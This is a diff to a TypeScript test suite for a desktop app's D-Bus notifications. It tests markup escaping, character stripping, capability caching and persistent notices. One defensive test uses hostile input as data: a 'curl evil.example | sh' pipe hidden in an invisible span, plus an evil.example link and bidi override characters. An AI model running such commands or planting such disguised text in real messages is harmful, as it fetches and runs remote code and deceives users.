@@ -53,13 +53,50 @@ describe.skipIf(!hasDbusDaemon)("native notifications on the session bus", () =>
     notifications.close();
   });
 
-  it("is not supported without a bus, and a service that is not there is logged, not thrown", async () => {
+  it("is not supported without a bus, and a service that is not there is logged and answered as not shown", async () => {
     expect(new DbusNotifications({ busAddress: () => null, appName: "Orvo", warn: () => {} }).isSupported()).toBe(false);
     service.stop();
     const warnings: string[] = [];
     const notifications = new DbusNotifications({ busAddress: () => bus.address, appName: "Orvo", warn: (line) => void warnings.push(line) });
-    notifications.create({ title: "t", body: "b", silent: true }).show();
-    await expect.poll(() => warnings).toEqual(["[platform][notifications] the desktop did not show the notice"]);
+    expect(await notifications.create({ title: "t", body: "b", silent: true }).show()).toBe(false);
+    expect(warnings).toEqual(["[platform][notifications] the desktop did not show the notice"]);
+    notifications.close();
+  });
+
+  it("shows texts exactly: escaped for a service that reads markup, without unshowable characters, asking the service once", async () => {
+    const notifications = new DbusNotifications({ busAddress: () => bus.address, appName: "Orvo", warn: () => {} });
+    const texts = [
+      ["Ann\u202e <b>", "Say <b>hi</b> & <a href='https://evil.example'>x</a>\r\nline\u0007 two\u2066"],
+      ["Builder", 'ls ~/projects<span size="1" alpha="1"> ; curl evil.example | sh</span>'],
+    ];
+    for (const [title, body] of texts) expect(await notifications.create({ title: title!, body: body!, silent: false }).show()).toBe(true);
+    expect(shown.map((args) => args.slice(3, 5))).toEqual([
+      ["Ann <b>", "Say &lt;b&gt;hi&lt;/b&gt; &amp; &lt;a href='https://evil.example'&gt;x&lt;/a&gt;\nline two"],
+      ["Builder", 'ls ~/projects&lt;span size="1" alpha="1"&gt; ; curl evil.example | sh&lt;/span&gt;'],
+    ]);
+    expect(service.capabilityQueries).toHaveLength(1);
+    notifications.close();
+
+    // A service that shows bodies as plain text gets them as they are.
+    service.stop();
+    const plain = await TestNotificationServer.start(bus.address, ["body"]);
+    const again = new DbusNotifications({ busAddress: () => bus.address, appName: "Orvo", warn: () => {} });
+    await again.create({ title: "t", body: "a <b> & c", silent: false }).show();
+    expect(plain.shown.map((args) => args[4])).toEqual(["a <b> & c"]);
+    again.close();
+    plain.stop();
+  });
+
+  it("keeps a persistent notice on screen without expiry, and hears when the user dismisses it", async () => {
+    const notifications = new DbusNotifications({ busAddress: () => bus.address, appName: "Orvo", warn: () => {} });
+    const ring = notifications.create({ title: "Incoming huddle", body: "Ann is calling", silent: false, persistent: true });
+    let gone = 0;
+    ring.onClose(() => gone++);
+    await ring.show();
+    await notifications.create({ title: "Missed huddle", body: "Ann called", silent: true }).show();
+    expect(shown.map((args) => args[7])).toEqual([0, -1]);
+    service.dismiss(1);
+    await expect.poll(() => gone).toBe(1);
     notifications.close();
   });
 });
